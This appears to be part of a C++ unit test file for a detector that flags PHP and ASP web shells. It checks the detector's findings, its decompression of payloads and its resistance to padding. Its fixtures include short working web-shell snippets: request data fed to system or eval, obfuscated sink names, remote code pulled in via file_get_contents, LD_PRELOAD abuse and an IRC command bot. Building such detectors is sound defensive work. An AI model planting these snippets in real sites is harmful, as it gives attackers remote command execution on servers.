    // passthru($cmd), or filling it only when empty, does not clear the earlier use. $cmd = ''
    // followed by .= 'convert' starts from a known value and is clean.
    ExpectCases({
        {"php", "<?php extract($_POST);\nif ($command == 'ls') $command .= ' -F';\nsystem($command);", "php.request-to-exec"},
        {"php", "<?php if (!empty($cmd)) { unset($cmd); }\nsystem($cmd . ' 2>&1');", "php.register-globals-to-sink"},
        {"php", "<?php echo '<pre>'; passthru($cmd);\n$cmd = '';", "php.register-globals-to-sink"},
        {"php", "<?php for ($o = 0, $e = 'abc', $d = ''; $o < 3; $o++) { $d .= chr(ord($e[$o]) - 1); }\neval($d);",
         "php.decoded-to-eval"},
        {"php", "<?php class K { public $x; function f() { $this->x = $_GET['n']; } }\n$k = new K(); $k->f(); $a = $k->x;\n"
                "preg_replace('/k/e', $a, 'k');", "php.request-to-eval"},
        {"php", "<?php preg_replace('/0/e', urldecode('%65%76%61%6C%28base64_decode%28%27cGhwaW5mbygpOw%3D%3D%27%29%29%3B'), 0);",
         "php.decoded-to-eval"},
        {"php", "<?php class B { function ex($c) { return shell_exec($c); } function go() { echo $this->ex($_POST['c']); } }",
         "php.request-to-exec"},
        {"php", "<?php $b = file_get_contents('http://example.com/1.txt'); eval($b);", "php.remote-code"},
        {"php", "<?php $GLOBALS = array('c' => pack('c*', 115, 121, 115, 116, 101, 109)); $GLOBALS['c']($_GET['x']);",
         "php.runtime-sink-name"},
        {"php", "<?php $GLOBALS = array('h' => 'render_' . 'page'); $GLOBALS['h']($_GET['x']);", ""},
        {"php", "<?php putenv('LD_PRELOAD=/tmp/x.so'); mail('a', 'b', 'c');", "php.ld-preload"},
        {"php", "<?php $env = array('LD_PRELOAD' => '/tmp/x.so'); proc_open('id', array(), $p, '/tmp', $env);", "php.ld-preload"},
        {"php", "<?php if (!$cmd) { $cmd = 'ls /'; }\nsystem(\"$cmd 2>&1\");\n"
                "class T { function t($cmd = '/bin/ls') { if (@include($cmd)) echo 1; } }", "php.register-globals-to-sink"},
        {"php", "<?php class E { var $v = ''; function __destruct() { eval($this->v); } }\nunserialize($_GET['o']);",
         "php.request-to-eval"},
        {"php", "<?php class Bot { function ex($c) { return shell_exec($c); }\n"
                "function run() { $this->s = fsockopen('irc.example', 6667); while ($m = fgets($this->s)) {\n"
                "$c = substr($m, 5); fputs($this->s, $this->ex($c)); } } }", "php.socket-shell"},
        {"php", "<?php $a = substr_replace('asxxx', 'sert', 2); $a($_POST['x']);", "php.runtime-sink-name"},
        {"php", "<?php $p = array('a' => 's'); $n = $p['a'] . $p['a'] . $k[2]; $f = $q['x'] . $n . 'rt';\n"
                "$f(base64_decode($_POST['c']));", "php.runtime-sink-name"},
        {"php", "<?php function run($a) { $a($_POST['x']); }\nrun('assert');", "php.callback-sink"},
        {"php", "<?php run('system'); function run($a) { $a($_GET['c']); }", "php.callback-sink"},
        {"php", "<?php $s = ''; foreach (array($_GET['id']) as $v) { $s .= $v; } ob_start($s);", "php.request-function-name"},
        {"php", "<?php class A { static $f = 'assert'; } $g = A::$f; $g($_POST['x']);", "php.runtime-sink-name"},
        {"php", "<?php list($a, $b) = array($_POST['a'], 'x'); system($a);", "php.request-to-exec"},
        {"php", "<?php $c = $_POST['c']; $f = function ($x) { return system($x); }; echo $f($c);", "php.request-to-exec"},
        {"php", "<?php $arr = array('system', 'x'); $arr[0]($_GET['c']);", "php.runtime-sink-name"},
        {"php", "<?php $fc = array('73797374656d'); for ($i = 0; $i < 1; $i++) $fc[$i] = hex2bin($fc[$i]);\n"
                "$fc[0]($_GET['c']);", "php.runtime-sink-name"},
        // Look-alikes.
        {"php", "<?php $f = function ($t) { return strtoupper($t); }; echo $f($_GET['x']);\n"
                "list($a, $b) = explode(',', $_GET['p']); echo htmlspecialchars($a); $m = array('a', 'b'); echo $m[0];", ""},
        {"php", "<?php $h = 'on_' . $action; $h($_POST);", ""},
        {"php", "<?php function run($a, $b) { $a($b); } run('strtoupper', $_GET['x']);", ""},
        {"php", "<?php foreach (array($_GET['id']) as $v) { echo intval($v); }", ""},
        {"php", "<?php if (!$page) { $page = 'home'; } include 'pages/' . $page . '.php';", ""},
        {"php", "<?php if (!isset($lang)) $lang = 'en'; echo $lang;", ""},
        {"php", "<?php class C { function __destruct() { fclose($this->h); } } $o = unserialize($_COOKIE['prefs']);", ""},
        {"php", "<?php class E { function __toString() { return eval($this->code); } } $x = new E();", ""},
        {"php", "<?php $out = ''; for ($i = 0; $i < 26; $i++) { $out .= chr(65 + $i); } echo $out;", ""},
        {"php", "<?php $cmd = ''; if ($x) { $cmd .= 'convert'; } exec($cmd);", ""},
        {"php", "<?php $sql = ''; foreach ($ids as $id) { $sql .= intval($id) . ','; } $db->query($sql);", ""},
        {"php", "<?php $page = file_get_contents('http://example.com/feed.xml'); echo htmlspecialchars($page);", ""},
        {"php", "<?php class V { function get() { return $this->name; } } $o = new V(); system($o->path);", ""},
        {"php", "<?php putenv('LANG=C'); exec('locale', $out);", ""},
    });
}

// A shell's name found wherever it starts in the text, sixteen-byte steps or not, in any case; and not
// found cut short at the end, or among letters that only begin names.
TEST(ShellDetector, ShellNamesFoundAtEveryOffset) {
    for (size_t at = 0; at < 40; ++at) {
        for (const char* name : {"CMD.exe", "/bin/sh", "PowerShell", "xp_cmdshell"}) {
            const std::string text = std::string(at, 'a') + name + "  x";
            EXPECT_TRUE(detector::analysis::NamesShell(text)) << at << " " << name;
            EXPECT_TRUE(detector::analysis::NamesShell(std::string(at, 'a') + name)) << at << " " << name << " at the end";
            EXPECT_FALSE(detector::analysis::NamesShell(std::string(at, 'p') + std::string(name).substr(0, 6))) << at;
        }
    }
    EXPECT_FALSE(detector::analysis::NamesShell("cpx/cpx/cpx/CPX/cpx/cpx/command com /bin/s powershel xp_cmdshel"));
    EXPECT_TRUE(detector::analysis::NamesShell("Cmd /K dir"));
    EXPECT_FALSE(detector::analysis::NamesShell("cmdlet"));
}

// Only the forms whose text is the variable's whole value are filled in; any other leaves the text unknown.
TEST(ShellDetector, InterpolationFilledOnlyForPlainVariables) {
    // The two lists run side by side: names[i] has the value values[i], so a is sy and b is stem.
    // Names are given without their dollar sign.
    const std::vector<std::string> names{"a", "b"}, values{"sy", "stem"};
    // Two variables with nothing between them: the dollar sign of $b ends the name a, and the
    // values join to sy + stem.
    EXPECT_EQ(detector::Interpolate("$a$b", names, values), "system");
    // Both braced forms mean the plain variable and are filled in. A PHP variable name cannot
    // start with a digit, so $1 stays as written, and so does a dollar sign with nothing after it;
    // neither makes the text unknown.
    EXPECT_EQ(detector::Interpolate("{$a}-${b} $1 $", names, values), "sy-stem $1 $");
    // PHP reads $a[0] inside a string as an element of $a. Putting sy there and keeping [0] would
    // produce a text the page never has, so the whole result is given up although $b could be
    // filled in.
    EXPECT_EQ(detector::Interpolate("$a[0]$b", names, values), std::nullopt);
    // The same with a property: in a string $a->x is the property x of $a, not the value of $a
    // followed by an arrow.
    EXPECT_EQ(detector::Interpolate("$a->x$b", names, values), std::nullopt);
    // Braces alone do not make a form plain. With an index inside them they hold an expression
    // whose value the lists do not give.
    EXPECT_EQ(detector::Interpolate("{$a['k']}$b", names, values), std::nullopt);
    EXPECT_EQ(detector::Interpolate("$a", names, values), std::nullopt);   // a variable the text does not hold
    // The reverse case: the text has a variable, $x, for which no value was given. Leaving it in
    // place or dropping it would pass off a guess as known text.
    EXPECT_EQ(detector::Interpolate("$x$a$b", names, values), std::nullopt);
}

// DEFLATE of known text: stored, fixed and dynamic blocks, the zlib and gzip wrappers, and the ways
// data can be broken or too big.
TEST(ShellDetector, InflateOpensWhatGzinflateWould) {
    using detector::Base64Decode;
    // A stored block carries its bytes uncompressed behind a length. The result has 13 characters,
    // far below the limit of 1024, so this checks the copying and not the limit. An empty optional
    // compares unequal to the text, so a failed decode fails here too.
    EXPECT_EQ(detector::Inflate(Base64Decode("AQ0A8v9oZWxsbywgc3RvcmVk"), 1024), "hello, stored");
    // A block with the fixed codes, whose text is the same ten characters twice. It comes as raw
    // DEFLATE with no wrapper, which matters again further down, where the same data is offered as
    // zlib.
    EXPECT_EQ(detector::Inflate(Base64Decode("K8goyMxLy9fQtC6AswA="), 1024), "phpinfo();phpinfo();");
    // A block that brings its own code tables, which needs a longer text to be worth it. Adjacent
    // literals are joined by the compiler into one base64 string, so a line may be broken anywhere
    // but no character may be lost or added at a break.
    const std::string dynamic = Base64Decode(
        "dVXBTsMwDL37K3zgYB8RiEs+AiS4TxsrCGkwaa2Q4etpY9eus3BZG9d5fn5+yQ77cXi43x2H1/NxANyP43CZCIrA+DNOwycM3/tTudk9"
        "PT6/4GGbnBbvvx9fb6f9NBTEwqIwKcNiyJ66IMs4XXaX83R7p+U0yYO1uhb3WIQKOFageh53YlCsQa22QGmgJK4KL+z7RCOMDITAkLJJghK"
        "IF1VgX877TFIPSRYIFMLaran6W6ToCzVqsdaI8sGYo8O57la7kGXupTfYgFvetkQAl0hKZutbH03PSzYRaZS5IAsIGpaTMhIc0vlLZypWcGV"
        "OlaN3DXXNABLSiFAhoTCLbg3LVpFqZiVs0zfTAxj/9eHFKA+sUT5pfmWLnu5xFvRrNpnuk41KaTJE2U3FwexIqYH+8R6UTsnGbEsfmXBIAdu"
        "uIiyNFECWuA6x6Xgek31h4DrIzkVSLyRAxr5Lls8x2qDiMXdOblZlTIdv3XuFnzwXwPlgwJpZmonZRdhRvPoPsbZulwUlv0Q/yV70/8WsKLi"
        "t3B9y4+I4PvNfAaeGO8TtqBj1Qold2hy44Sq75dLkjDf+AQ==");
    // 1 << 16 is 65536, well above the 1696 bytes expected, so here the limit cannot be what
    // decides.
    const std::optional<std::string> out = detector::Inflate(dynamic, 1 << 16);
    // ASSERT, because the two lines after it read through the optional; going on without a value
    // would be undefined behaviour instead of a plain failure.
    ASSERT_TRUE(out);
    // The exact size catches a decoder that stops early or runs on, which the comparison of the
    // opening alone would let through.
    EXPECT_EQ(out->size(), 1696u);
    // rfind with position 0 can match only at the very start, so a result of 0 means the text
    // begins with these words. It does not search the rest of the output as find would.
    EXPECT_EQ(out->rfind("base64_decode\n assert(\n;x\nsystem\neval;$_", 0), 0u);
    // 1000 is less than the 1696 bytes the data opens to. The answer must be no value and not the
    // first 1000 bytes, so a caller never takes part of a text for the whole.
    EXPECT_FALSE(detector::Inflate(dynamic, 1000)) << "more than the limit";
    // Half of the compressed bytes with ample room for output: the decoder has to notice that its
    // input ran out before the final block ended, and return nothing of what it had so far.
    EXPECT_FALSE(detector::Inflate(dynamic.substr(0, dynamic.size() / 2), 1 << 16)) << "cut short";
    // With no input there is not even a block header to read, which is a failure and not an empty
    // text.
    EXPECT_FALSE(detector::Inflate("", 1024));
    // 7 is 111 in binary. The lowest bit marks the last block and the next two give its type, here
    // 3, which the DEFLATE format reserves, so there is no way to read on.
    EXPECT_FALSE(detector::Inflate("\x07", 1024)) << "block type 3";
    // The stored block from the start of this test, cut to its first 12 base64 characters, which
    // are 9 bytes. The block's header takes 5 of them, so 4 are left where the length promises 13.
    // Reading on would pass the end of the data.
    EXPECT_FALSE(detector::Inflate(Base64Decode("AQ0A8v9oZWxs"), 1024)) << "stored block longer than the data";
    // The same six-letter text is expected through both wrappers, so the two differ only in the
    // header and trailer around the DEFLATE data.
    EXPECT_EQ(detector::InflateZlib(Base64Decode("eNorriwuSc0FAAl0AqY="), 64), "system");
    // A gzip header is longer than a zlib one and can carry optional fields, so the start of the
    // compressed data has to be found from the header itself.
    EXPECT_EQ(detector::InflateGzip(Base64Decode("H4sIAAAAAAACAyuuLC5JzQUAixFNyQYAAAA="), 64), "system");
    // This is the data that opened above as raw DEFLATE. The zlib reader must refuse it for its
    // missing header and not fall back to reading it raw, or the functions would no longer tell
    // the formats apart.
    EXPECT_FALSE(detector::InflateZlib(Base64Decode("K8goyMxLy9fQtC6AswA="), 64)) << "no zlib header";
    // Now the same decoders at work inside the detector. The code that gzinflate() yields is
    // itself judged, so the finding is php.request-to-exec, from inside the payload, and not the
    // more general php.decoded-to-eval. In the second row gzuncompress() gives a text from which
    // characters 26 to 31 are picked one by one to make a six-letter name, so the opened text must
    // be available by index as well.
    ExpectCases({
        {"php", "<?php eval(gzinflate(base64_decode('K64sLknN1VCJd3cNiVZKVorVtAYA')));", "php.request-to-exec"},
        {"php", "<?php $z = gzuncompress(base64_decode('eJxLTEpOSU1Lz8jMys7JzcsvKCwqLiktK6+orEosLk4tKkmkUB4AtyMpFA=='));\n"
                "$f = $z[26] . $z[27] . $z[28] . $z[29] . $z[30] . $z[31]; $f($x);", "php.runtime-sink-name"},
    });
}

// Checks the parts of a finding a reader sees: where it is and by which steps the value got there.
// The chain runs in the order of the data, from the request to the sink, with one entry for each
// assignment on the way.
TEST(ShellDetector, ChainShowsTheSourceTheVariablesAndTheSink) {
    const std::string page = "<?php\n$a = $_POST['cmd'];\n$b = 'ls ' . $a;\n\nsystem($b);\n";
    const std::optional<DetectorFinding> f = Judge("php", page);
    // Everything below reads through the optional, so the test must stop here if nothing was
    // found.
    ASSERT_TRUE(f);
    EXPECT_EQ(f->rule, "php.request-to-exec");
    // The family is broader than the rule: request-to-sink covers several rules, and
    // RulesTableLinesUpWithTheRules holds the list of families that may appear.
    EXPECT_EQ(f->family, "request-to-sink");
    // The offset counts from the start of the page and points to the sink, not to where the data
    // came in. Here the first line takes 6 bytes, the next two 20 and 17 and the empty one 1, so
    // system starts at 44.
    EXPECT_EQ(f->offset, page.find("system"));
    // ASSERT again: the entries are read by index below, and a shorter chain would be read past
    // its end.
    ASSERT_EQ(f->chain.size(), 3u);
    EXPECT_EQ(f->chain[0].line, 2u);
    // The step is shown without the spaces around the equals sign and without the semicolon, so
    // the text is put together from the parsed code and not copied from the page. A change to that
    // form has to be made here as well.
    EXPECT_EQ(f->chain[0].text, "$a=$_POST['cmd']");
    // The middle step is where 'ls ' is put in front of the value. The data is only a part of $b,
    // and the chain must still go through it.
    EXPECT_EQ(f->chain[1].line, 3u);
    EXPECT_EQ(f->chain[2].line, 5u);
    // The sink is shown with the variable passed to it, not with the value followed back to the
    // request, so each entry can be matched with its line in the page.
    EXPECT_EQ(f->chain[2].text, "system($b)");
}

// Feed may be handed a page in pieces of any size, so a token can be split at any byte. The result
// for the uncut page is the standard, and each other way of cutting must agree with it.
TEST(ShellDetector, VerdictDoesNotDependOnBlocks) {
    // The rule field is empty here but does not mean clean: this test never reads it and compares
    // with the uncut run. The pages are chosen for tokens that are awkward to split: escapes, a
    // heredoc and its end mark, comments, a VBScript line continued with an underscore, a %>
    // inside a comment, doubled quotes in a C# verbatim string, and a closing script tag with a
    // false start.
    const std::vector<Case> pages = {
        {"php", "<?php $f = \"\\x61\\163\" . 'sert'; /* ? > */ $f(`id`); $h = <<<EOT\nx $_GET[a]\nEOT;\nsystem($h);", ""},
        {"asp", "<%@ Language=VBScript %><% a = \"Ex\" & _\n \"ecute\" ' %>\n%><% Execute(Request(\"x\")) %>", ""},
        {"aspx", "<%@ Page Language=\"C#\" %><script runat=\"server\">/* </script> */ var x = @\"a\"\"b\";"
                 "</scri</script><% Process.Start(\"cmd.exe\", Request[\"c\"]); %>", ""},
    };
    // The fixed seed gives the same cuts on each run, so a failure can be repeated. One generator
    // serves all pages, so adding or reordering a page changes the cuts of those after it.
    std::mt19937 random(7);
    for (const Case& c : pages) {
        // Also checked to be a finding: if the uncut page were clean, agreement between the runs
        // would prove nothing.
        const std::optional<DetectorFinding> whole = Judge(c.type, c.page);
        ASSERT_TRUE(whole) << c.page;
        // Blocks of 1 split the page between each pair of bytes. The other sizes fall at different
        // places against the tokens, and 7 leaves room for a short token to lie whole in one block
        // and be cut in another.
        for (size_t block : {1, 2, 3, 7}) {
            const std::optional<DetectorFinding> f = Judge(c.type, c.page, block);
            // Leaves the whole test at the first block size that finds nothing, since the
            // comparisons below need a value.
            ASSERT_TRUE(f) << block;
            EXPECT_EQ(f->rule, whole->rule);
            // The offset must count from the start of the page whatever the cuts. One counted from
            // the start of a block would agree in the uncut run and fail here.
            EXPECT_EQ(f->offset, whole->offset);
        }
        // Random cuts.
        const std::string page = c.page;
        // Judge takes one size for all blocks, so pieces of changing size are fed by hand, in the
        // same order: Reset, Feed, Finish.
        ShellDetector detector;
        detector.Reset(LanguageOfType(c.type));
        // The step is missing from the loop head because each piece has its own length; the
        // position moves on at the end of the body, by the amount just fed.
        for (size_t at = 0; at < page.size();) {
            // The remainder of a division by 9 is 0 to 8, so a piece has 1 to 9 bytes and never
            // none, which is what makes the loop end. The minimum keeps the last piece inside the
            // page.
            const size_t n = std::min<size_t>(1 + random() % 9, page.size() - at);
            detector.Feed(page.data() + at, n);
            at += n;
        }
        // Going through RuleOf makes a missing finding an empty string, which differs from the
        // expected rule, so no separate check for a value is needed.
        EXPECT_EQ(RuleOf(detector.Finish()), whole->rule);
    }
}

// A shell pushed far down a page must still be found. This guards against limits on how much is
// read, on the length of a token and on the depth of nesting, each of which padding could use up
// before the real code comes.
TEST(ShellDetector, PaddingInFrontHidesNothing) {
    const std::string shell = "system($_GET['c']);";
    // Each pad strains something else: white space, one comment of 8 MiB, a long line comment
    // followed by about a million empty lines, a string literal of 10 MiB, and over four million
    // opening brackets that are never closed. The last would exhaust the stack of a parser that
    // calls itself for each bracket, and it also shows that reading recovers at the semicolon.
    const std::vector<std::string> pads = {
        std::string(8 << 20, ' '),
        "/*" + std::string(8 << 20, '*') + "*/",
        "// " + std::string(1 << 20, 'x') + "\n" + std::string(1 << 20, '\n'),
        "$s = '" + std::string(10 << 20, 'A') + "';",
        std::string(4 << 20, '(') + ";",
    };
    for (const std::string& pad : pads) {
        // The line break after the pad keeps the shell a statement of its own. The tag comes
        // first, so the padding is PHP code and not text outside it.
        const std::string page = "<?php " + pad + "\n" + shell;
        // Blocks of 1 << 16 bytes make the 8 MiB pads span 128 blocks, so a long token has to be
        // carried from block to block. Only the first 8 characters of a pad go into the message,
        // which would otherwise print megabytes.
        EXPECT_EQ(RuleOf(Judge("php", page, 1 << 16)), "php.request-to-exec") << pad.substr(0, 8);
    }
}

// The table and the list of rules are kept apart: a rule out of place would report another's name.
TEST(ShellDetector, RulesTableLinesUpWithTheRules) {
    // Written out here and not taken from the table, so a misspelt family in the table fails. A
    // rule with a new family needs its name added to this set.
    const std::set<std::string> families = {"request-to-sink", "decoded-to-sink", "runtime-name", "encoded-blob",
                                            "process-start", "socket-shell", "remote-admin"};
    // Gathers the names seen so far, so that two rules with the same name are noticed.
    std::set<std::string> names;
    // Count is the end of the enumeration and not a rule. Using it as the bound means a rule added
    // before it is checked with no change here.
    for (size_t i = 0; i < static_cast<size_t>(detector::RuleId::Count); ++i) {
        const detector::Rule& rule = detector::RuleOf(static_cast<detector::RuleId>(i));
        const std::string name = rule.name;
        // insert() returns false in second when the name is already there, so a row copied without
        // a new name fails at its second appearance.
        EXPECT_TRUE(names.insert(name).second) << name;
        EXPECT_TRUE(families.count(rule.family)) << name;
        // Asks for an explanation of more than 40 characters, so an empty or one-word reason does
        // not pass. The conversion to std::string measures the text itself.
        EXPECT_GT(std::string(rule.why).size(), 40u) << name;
        // rfind with position 0 tests the beginning of the name only. The aspx. prefix needs its
        // own test: its fourth character is x and not a dot, so asp. does not match it.
        EXPECT_TRUE(name.rfind("php.", 0) == 0 || name.rfind("asp.", 0) == 0 || name.rfind("aspx.", 0) == 0) << name;
    }
    // The loop above would pass even if rows had traded places, since it never compares a name
    // with its RuleId. These two checks do: a row missing or added somewhere before them shifts
    // the table, and the id then gives its neighbour's name.
    EXPECT_EQ(std::string(detector::RuleOf(detector::RuleId::PhpDecodedScriptWritten).name), "php.decoded-script-written");
    // The second anchor, from the ASP.NET rules: the Net of the id goes with the aspx. prefix of
    // the name. Between them the two anchors catch a shift in either group's part of the table.
    EXPECT_EQ(std::string(detector::RuleOf(detector::RuleId::NetSocketShell).name), "aspx.socket-shell");
}

// The type alone decides how a page is read, or whether it is read at all, so a type missing from
// the mapping means pages of that type are never judged.
TEST(ShellDetector, LanguageOfType) {
    EXPECT_EQ(LanguageOfType("php"), ScriptLanguage::Php);
    // Capitals must make no difference, since file names on Windows come in any case. The mixed
    // forms Asp and ASHX below check the same.
    EXPECT_EQ(LanguageOfType("PHTML"), ScriptLanguage::Php);
    EXPECT_EQ(LanguageOfType("Asp"), ScriptLanguage::ClassicAsp);
    // IIS can run .cer and .asa files as classic ASP, so they are read as such although neither
    // looks like a script by its name.
    EXPECT_EQ(LanguageOfType("cer"), ScriptLanguage::ClassicAsp);
    EXPECT_EQ(LanguageOfType("asa"), ScriptLanguage::ClassicAsp);
    EXPECT_EQ(LanguageOfType("ASHX"), ScriptLanguage::AspNet);
    EXPECT_EQ(LanguageOfType("aspx"), ScriptLanguage::AspNet);
    // Unknown is an answer and not an error: a detector reset with it accepts text and finds
    // nothing, which is also why the jsp row among the look-alikes is clean.
    EXPECT_EQ(LanguageOfType("jsp"), ScriptLanguage::Unknown);
    EXPECT_EQ(LanguageOfType(""), ScriptLanguage::Unknown);
}

// Elsewhere each verdict comes from a fresh detector. Here a single one goes from page to page, as
// a caller with many files would use it, so Reset has to clear whatever the page before left
// behind.
TEST(ShellDetector, ReusedFromFileToFile) {
    ShellDetector detector;
    const std::string shell = "<?php system($_GET['c']);";
    const std::string clean = "<?php echo 1;";
    // Two rounds give the order shell, clean, shell, clean. That checks both directions: a finding
    // must not last into the clean page, and a clean page must not keep the next shell from being
    // found.
    for (int round = 0; round < 2; ++round) {
        detector.Reset(ScriptLanguage::Php);
        detector.Feed(shell.data(), shell.size());
        EXPECT_TRUE(detector.Finish());
        // Comes after Finish has given its finding, and the language stays the same, so Reset must
        // clear the state even when the language does not change.
        detector.Reset(ScriptLanguage::Php);
        detector.Feed(clean.data(), clean.size());
        EXPECT_FALSE(detector.Finish());
    }
    // Nothing fed, or a type it does not read: nothing to judge.
    detector.Reset(ScriptLanguage::Php);
    // Finish must cope with having had no Feed since Reset. The detector has judged pages before
    // this, so an old finding showing up would fail here as well.
    EXPECT_FALSE(detector.Finish());
    // The text fed next is the very shell found twice above, so a clean verdict can only come from
    // the language.
    detector.Reset(ScriptLanguage::Unknown);
    detector.Feed(shell.data(), shell.size());
    EXPECT_FALSE(detector.Finish());
}

} // namespace
